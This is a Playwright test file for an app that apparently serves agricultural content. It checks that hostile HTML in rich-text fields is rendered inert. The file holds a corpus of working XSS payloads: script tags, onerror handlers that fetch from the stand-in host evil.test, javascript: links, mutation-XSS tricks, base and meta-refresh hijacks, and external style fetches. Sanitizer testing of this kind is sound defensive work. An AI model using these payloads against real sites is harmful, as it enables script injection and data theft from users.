// Hostile service HTML through every rich-text field of every screen that shows one: no dialog, no page error,
// no request to an address the page did not mean, and nothing live (scripts, handlers, script links) left in the DOM.
import type { BrowserContext, Route } from '@playwright/test'
import { test, expect, topScreen } from './fixtures.ts'
import { loggedInTest } from './loggedIn.ts'

// "evil.test" never resolves; every request off this machine is refused before it leaves anyway.
const CORPUS: Record<string, string> = {
  'script tag': `<script>alert(1);fetch('http://evil.test/s')</script>`,
  'event handler': `<img src="x" onerror="alert(1);fetch('http://evil.test/h')"><p onclick="alert(2)">点</p>`,
  'body onload': `<body onload="alert(1)"><div onmouseover="alert(1)" style="position:fixed;inset:0">覆</div>`,
  'javascript: link': `<a href="javascript:alert(1)">链</a><a href=" JaVaScRiPt:alert(1)">链</a><a href="&#106;avascript:alert(1)">链</a>`,
  'data: link and picture': `<a href="data:text/html,<script>alert(1)</script>">链</a><img src="data:image/svg+xml,<svg onload=alert(1)>">`,
  'protocol-relative': `<img src="//evil.test/p.png"><a href="//evil.test/">链</a><img src="\\\\evil.test/b.png">`,
  'frames and objects': `<iframe src="javascript:alert(1)"></iframe><object data="//evil.test/o"></object><embed src="//evil.test/e">`,
  'meta refresh and base': `<meta http-equiv="refresh" content="0;url=//evil.test/"><base href="//evil.test/">`,
  'style fetches': `<style>@import url(//evil.test/i.css);</style><div style="background:url(//evil.test/bg.png)">样</div><link rel="stylesheet" href="//evil.test/l.css">`,
  'SVG tricks': `<svg><script>alert(1)</script><image href="//evil.test/s.png"/><a xlink:href="javascript:alert(1)"><text>链</text></a><animate onbegin="alert(1)"/></svg>`,
  'MathML tricks': `<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">点</maction><mi href="javascript:alert(1)">x</mi></math>`,
  'mXSS noscript': `<noscript><p title="</noscript><img src=x onerror=alert(1)>">`,
  'mXSS svg style': `<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">`,
  'mXSS mglyph': `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=alert(1)&gt;">`,
  'mXSS form nesting': `<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>`,
  'forms and buttons': `<form action="//evil.test/f"><input name="p" autofocus onfocus="alert(1)"><button formaction="javascript:alert(1)">按</button></form>`,
  'video poster': `<video poster="//evil.test/v.png" src="//evil.test/v.mp4"></video><audio src="//evil.test/a.mp3" autoplay></audio>`,
}
const KEEP = '<p>正文保留</p>'
const FIELDS = ['detailed', 'remark', 'details', 'introduce', 'contents', 'content']

/** Screens that show service HTML, each with the parameters that make it ask for a record. */
const SCREENS = [
  '/pages/index/index',
  '/pages/mineChildren/present/list',
  '/pages/mineChildren/present/info?presentId=1',
  '/pages/medicine/medicine-dtl?id=1',
  '/pages/feature/feature/feature?id=1',
  '/pages/service/pestDisease/info?pesticideid=1',
  '/pages/service/agriculturalInfo/info?agricultureId=1&title=%E5%86%9C%E4%B8%9A%E6%94%BF%E7%AD%96',
  '/pages/service/knowledge/info?knowid=1',
  '/pages/expertsChlidren/knowlageDtl/knowlageDtl?id=1',
  '/pages/service/smartInsect/index',
  '/pages/service/smartVentilation/index',
  '/pages/service/smartBird/index',
  // Its presentation card shows only while the picture list is empty.
  '/pages/service/pestMonitoring/list?onlyPresent',
]

function reply(html: string, path: string, onlyPresent: boolean): string {
  const rec: Record<string, unknown> = { id: 1, deviceName: '设备', deviceType: 10, title: '标题', name: '名称', pic: '', createTime: '2026-12-01 08:00:00' }
  for (const f of FIELDS) rec[f] = KEEP + html
  const rows = onlyPresent && !/present/i.test(path) ? [] : [rec]
  return JSON.stringify({ code: 200, msg: '', total: rows.length, rows, data: { ...rec, Present: [rec], list: [rec], rows: [rec], blocks: [{ blockid: 1, blockName: '一号地块' }] } })
}

const isServiceCall = (url: URL) => url.pathname !== '/' && !/\.[a-z0-9]+$/i.test(url.pathname)

async function feed(context: BrowserContext, base: string, screen: string, name: string) {
  const onlyPresent = screen.endsWith('?onlyPresent')
  const route = screen.replace('?onlyPresent', '')
  const page = await context.newPage()
  const problems: string[] = []
  const origin = new URL(base)
  page.on('pageerror', (e) => problems.push(`pageerror: ${e.message}`))
  page.on('dialog', (d) => {
    problems.push(`dialog: ${d.message()}`)
    void d.dismiss()
  })
  page.on('popup', (p) => problems.push(`popup: ${p.url()}`))
  page.on('request', (r) => {
    const u = new URL(r.url())
    if (u.protocol === 'data:' || u.protocol === 'blob:') return
    if (u.hostname !== origin.hostname || /evil/.test(u.href)) problems.push(`request: ${r.url()}`)
  })
  await page.route((u) => u.hostname !== origin.hostname, (r: Route) => r.abort('blockedbyclient'))
  await page.route(isServiceCall, (r) => r.fulfill({ contentType: 'application/json', body: reply(CORPUS[name], new URL(r.request().url()).pathname, onlyPresent) }))
  try {
    await page.goto(`${base}/#${route}`)
    const rich = topScreen(page).locator('.rich-text', { hasText: '正文保留' }).first()
    // Four pages of one browser share its six connections to the service, so a page's files can take a while.
    await expect.soft(rich, `${route}: the field is shown (${name})`).toBeVisible({ timeout: 15000 })
    const live = await topScreen(page).evaluate((s) => {
      const found: string[] = []
      for (const box of s.querySelectorAll('.rich-text')) {
        for (const el of box.querySelectorAll('*')) {
          if (/^(script|iframe|object|embed|svg|math|style|link|meta|base|form|input|button)$/i.test(el.tagName)) found.push(el.tagName)
          for (const a of el.attributes) {
            if (/^on/i.test(a.name)) found.push(`${el.tagName}[${a.name}]`)
            if (/href|src|poster|action/i.test(a.name) && /^\s*(javascript|data|vbscript):|^\s*[/\\]{2}/i.test(a.value)) found.push(`${el.tagName}[${a.name}=${a.value}]`)
          }
        }
      }
      return found
    })
    expect.soft(live, `${route}: nothing live left (${name})`).toEqual([])
    // Taps on whatever links stayed: they must not run script or open an address the page did not mean.
    for (const a of await topScreen(page).locator('.rich-text a').all()) await a.click({ timeout: 2000 }).catch(() => {})
    await page.waitForTimeout(300)
  } finally {
    await page.close()
  }
  expect.soft(problems, `${route} with ${name}`).toEqual([])
}

for (const route of SCREENS) {
  loggedInTest(`${route.split('?')[0]} shows hostile HTML inertly`, async ({ context, service }) => {
    test.setTimeout(90000)
    const names = Object.keys(CORPUS)
    // Four pages at a time, one corpus entry each: mutation shapes depend on what surrounds them.
    for (let i = 0; i < names.length; i += 4) await Promise.all(names.slice(i, i + 4).map((n) => feed(context, service.url, route, n)))
  })
}
